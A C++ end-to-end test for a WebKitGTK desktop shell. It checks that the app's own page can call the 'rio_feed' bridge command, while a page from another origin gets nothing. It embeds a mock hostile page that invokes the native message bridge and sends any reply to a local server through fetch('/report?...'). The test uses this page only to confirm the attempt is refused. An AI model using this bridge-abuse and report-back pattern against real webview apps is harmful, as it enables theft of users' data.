// The command path end to end through the real WebKitGTK shell: a page of our scheme calls
// rio_feed and gets the river of a seeded cache; a page of another origin gets nothing.
// Needs a display (run_under_xvfb.sh gives it one); skipped without.
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <httplib.h>

#include <atomic>
#include <cstdlib>
#include <thread>

#include "core/common/app_id.h"
#include "tests/e2e/app_in_shell.h"
#include "tests/e2e/page_support.h"

namespace qv {
namespace {

// The page's side of the bridge, as the front end has it, and the calls under test. The other
// origin is offered to the page three ways: navigation, a new window and a frame.
// The page's script is a file of its own: the content security policy refuses inline scripts.
constexpr std::string_view PAGE = R"html(<!doctype html>
<html><head><meta charset="utf-8"></head><body><script src="e2e.js"></script></body></html>)html";

constexpr std::string_view PAGE_SCRIPT = R"js(
(() => {
  const pending = new Map();
  let nextId = 1;
  const post = (m) => window.webkit.messageHandlers.qv.postMessage(JSON.stringify(m));
  window.__qv = {
    receive(m) {
      const call = pending.get(m.id);
      if (!call) return;
      pending.delete(m.id);
      if ('error' in m) call.reject(m.error); else call.resolve(m.ok);
    },
  };
  const invoke = (cmd, args) => new Promise((resolve, reject) => {
    const id = nextId++;
    pending.set(id, { resolve, reject });
    post({ id, cmd, args });
  });
  const emit = (event, payload) => post({ event, payload });
  invoke('rio_feed', { tzOffsetSecs: 0, kinds: [] })
    .then((river) => emit('e2e:river', { river }), (error) => emit('e2e:river', { error }))
    .then(() => {
      const other = 'OTHER_ORIGIN/evil.html';
      const frame = document.createElement('iframe');
      frame.src = other;
      document.body.appendChild(frame);
      window.open(other);
      location.href = other;
    });
})();
)js";

// What the other origin serves: a page that asks for the river and reports what it got.
constexpr std::string_view EVIL_PAGE = R"html(<!doctype html><html><body><script>
const report = (what) => fetch('/report?' + encodeURIComponent(JSON.stringify(what)));
try {
  window.__qv = { receive: (m) => report(m) };
  window.webkit.messageHandlers.qv.postMessage(JSON.stringify(
      { id: 1, cmd: 'rio_feed', args: { tzOffsetSecs: 0, kinds: [] } }));
  report('sent');
} catch (e) { report('no bridge: ' + e); }
</script></body></html>)html";

TEST(ShellEndToEnd, OurPageGetsTheRiverAndAnotherOriginGetsNothing) {
    if (!std::getenv("DISPLAY")) GTEST_SKIP() << "no display: run it through tests/e2e/run_under_xvfb.sh";

    // The other origin, with a log of what reached it.
    httplib::Server evil;
    std::mutex evil_mutex;
    std::vector<std::string> evil_log;
    evil.Get(".*", [&](const httplib::Request& req, httplib::Response& res) {
        {
            std::lock_guard lock(evil_mutex);
            evil_log.push_back(req.path + (req.params.empty() ? "" : "?" + req.params.begin()->first));
        }
        res.set_content(std::string(EVIL_PAGE), "text/html");
    });
    const int port = evil.bind_to_any_port("127.0.0.1");
    ASSERT_GT(port, 0);
    std::thread evil_thread([&] { evil.listen_after_bind(); });

    test::AppInShell a;  // no sync: the river reads what the cache holds
    auto& shell = a.shell;
    const auto data_dir = a.data_folder();
    ASSERT_TRUE(data_dir);

    // One configured connection with one open task.
    {
        auto conn = db::open_cache(*data_dir);
        ASSERT_TRUE(conn) << conn.error().text();
        ASSERT_TRUE(db::upsert_instance_row(
            *conn, {"A", "Acme", "https://acme.example", "acme", "ana", "ACM", std::nullopt, "UTC"}));
        ASSERT_TRUE(conn->exec(
            "INSERT INTO items (uid, instance, source, kind, record_id, title, state, due, priority, meta) "
            "VALUES ('A:project.task:7', 'A', 'task', 'task', 7, 'Informe trimestral', 'open', "
            "date('now', '-1 day'), 1, '{}')"));
    }

    a.app.config.lock()->instances.push_back(InstanceConfig{.instance = "A",
                                                            .base_url = "https://acme.example",
                                                            .db = "acme",
                                                            .login = "ana",
                                                            .monogram = "ACM"});
    std::atomic<int> handled{0};
    shell.bridge().set_handler([&](const std::string& command, const Json& args, platform::Reply& reply) {
        ++handled;
        return commands::invoke_handler(a.ctx, command, args, reply);
    });

    platform::desktop::ShellContext context;
    context.windows = {{.label = "panel", .title = "e2e", .page = "index.html", .width = 400, .height = 300}};
    std::string script(PAGE_SCRIPT);
    script.replace(script.find("OTHER_ORIGIN"), 12, fmt::format("http://127.0.0.1:{}", port));
    context.assets.emplace("index.html", platform::desktop::Asset{"text/html", std::string(PAGE)});
    context.assets.emplace("e2e.js", platform::desktop::Asset{"text/javascript", script});
    shell.set_context(std::move(context));
    ASSERT_TRUE(shell.build());

    Json river;
    shell.listen("e2e:river", [&](const Json& payload) {
        river = payload;
        // Time for the other origin's attempts to be refused (or, wrongly, to report back).
        test::exit_after(shell, 3, 0);
    });
    test::exit_after(shell, 90);

    const int code = a.run("shell_e2e", "panel");
    evil.stop();
    evil_thread.join();

    EXPECT_EQ(code, 0) << "the page never answered";
    ASSERT_TRUE(river.contains("river")) << river.dump();
    EXPECT_NE(river.at("river").dump().find("Informe trimestral"), std::string::npos) << river.dump();
    EXPECT_EQ(handled.load(), 1);  // our page's one call; nothing from the other origin
    std::lock_guard lock(evil_mutex);
    for (const auto& line : evil_log) EXPECT_EQ(line.find("Informe"), std::string::npos) << line;
    EXPECT_TRUE(evil_log.empty()) << "the other origin was loaded: " << ::testing::PrintToString(evil_log);
}

}  // namespace
}  // namespace qv
